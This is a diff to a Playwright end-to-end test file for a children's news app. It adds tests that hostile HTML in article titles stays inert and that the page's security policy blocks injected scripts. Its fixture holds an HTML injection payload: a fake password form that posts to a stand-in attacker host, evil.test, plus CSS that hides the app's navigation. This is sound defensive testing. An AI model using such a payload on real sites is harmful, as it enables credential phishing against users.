@@ -26,7 +26,55 @@ async function patchAnswer(
   );
 }
 
+/** Every request the page sends to the attacker's host, answered with nothing. */
+async function watchEvilHost(page: Page) {
+  const sent: string[] = [];
+  await page.route('https://evil.test/**', async (route) => {
+    sent.push(`${route.request().method()} ${route.request().url()}`);
+    await route.fulfill({ status: 204 });
+  });
+  return sent;
+}
+
 const FULL_ARTICLE = '/article/warum-der-meeresspiegel-steigt-was-kinder-wissen-wollen-flas';
+
+const FAKE_FORM =
+  'Neue Regeln <form action="https://evil.test/steal" method="post">' +
+  '<input type="password" name="p" placeholder="Elternpasswort"><button>Senden</button></form>' +
+  '<style>ion-header, app-bottom-menu { display: none !important; }</style>' +
+  '<link rel="stylesheet" href="https://evil.test/app.css">';
+
+test('a form and a style in a title change nothing and post nothing', async ({
+  page,
+  apiBase,
+  signIn,
+  shot,
+}) => {
+  const sent = await watchEvilHost(page);
+  const hostile = (records: Records) => {
+    for (const record of records) record['article_title'] = FAKE_FORM;
+  };
+  await patchAnswer(page, apiBase, '/articles', hostile);
+  await patchAnswer(page, apiBase, '/article', hostile);
+  await signIn({ email: 'solo@demo.test' });
+  await page.goto('/home');
+
+  const title = page.getByTestId('card-title').first();
+  await expect(title).toContainText('Neue Regeln');
+  await expect(
+    page.locator('app-home ion-content :is(form, input, button[formaction])'),
+  ).toHaveCount(0);
+  await expect(page.locator('app-custom-header')).toBeVisible();
+  await expect(page.locator('app-bottom-menu')).toBeVisible();
+  await shot('hostile-content-title');
+
+  await title.click();
+  await expect(page.locator('app-detail .detail-headline')).toContainText('Neue Regeln');
+  await expect(page.locator('app-detail :is(form, input)')).toHaveCount(0);
+  await expect(page.locator('app-detail app-bottom-menu')).toBeVisible();
+  await page.keyboard.press('Enter');
+  expect(sent).toEqual([]);
+});
 
 test('links in server texts open outside and leave the app where it was', async ({
   page,
@@ -59,4 +107,46 @@ test('links in server texts open outside and leave the app where it was', async 
     .poll(() => openedAddresses(page))
     .toEqual(['https://lexikon.test/deich', 'mailto:redaktion@demo.test']);
   await expect(page).toHaveURL(new RegExp(`${FULL_ARTICLE}$`));
+});
+
+test('the page policy lets the app run and blocks scripts it did not ship', async ({
+  page,
+  signIn,
+}) => {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { violations: string[] }).violations = seen;
+    document.addEventListener('securitypolicyviolation', (event) =>
+      seen.push(`${event.effectiveDirective} ${event.blockedURI}`),
+    );
+  });
+  const violations = () =>
+    page.evaluate(() => (window as unknown as { violations: string[] }).violations);
+  await signIn({ email: 'solo@demo.test' });
+
+  await page.goto('/home');
+  await expect(page.getByTestId('article-card')).toHaveCount(15);
+  await page
+    .locator('app-home ion-content')
+    .evaluate((content) =>
+      (content as HTMLElement & { scrollToBottom(ms?: number): Promise<void> }).scrollToBottom(0),
+    );
+  await page.goto(FULL_ARTICLE);
+  await expect(page.locator('app-carousel swiper-slide').first()).toBeVisible();
+  await page.goto('/article/wie-entsteht-ein-regenbogen-flas');
+  await expect(page.locator('app-detail .detail-video iframe')).toBeVisible();
+  await page.goto('/archives/flas');
+  await expect(page.getByTestId('archive-issue').first()).toBeVisible();
+  await expect(page.locator('app-archives-list ion-icon').first()).toBeVisible();
+  expect(await violations()).toEqual([]);
+
+  const ran = await page.evaluate(async () => {
+    const script = document.createElement('script');
+    script.textContent = 'window.injected = true';
+    document.head.append(script);
+    await new Promise((resolve) => setTimeout(resolve, 100));
+    return (window as unknown as { injected?: boolean }).injected ?? false;
+  });
+  expect(ran).toBe(false);
+  expect(await violations()).toEqual(['script-src-elem inline']);
 });
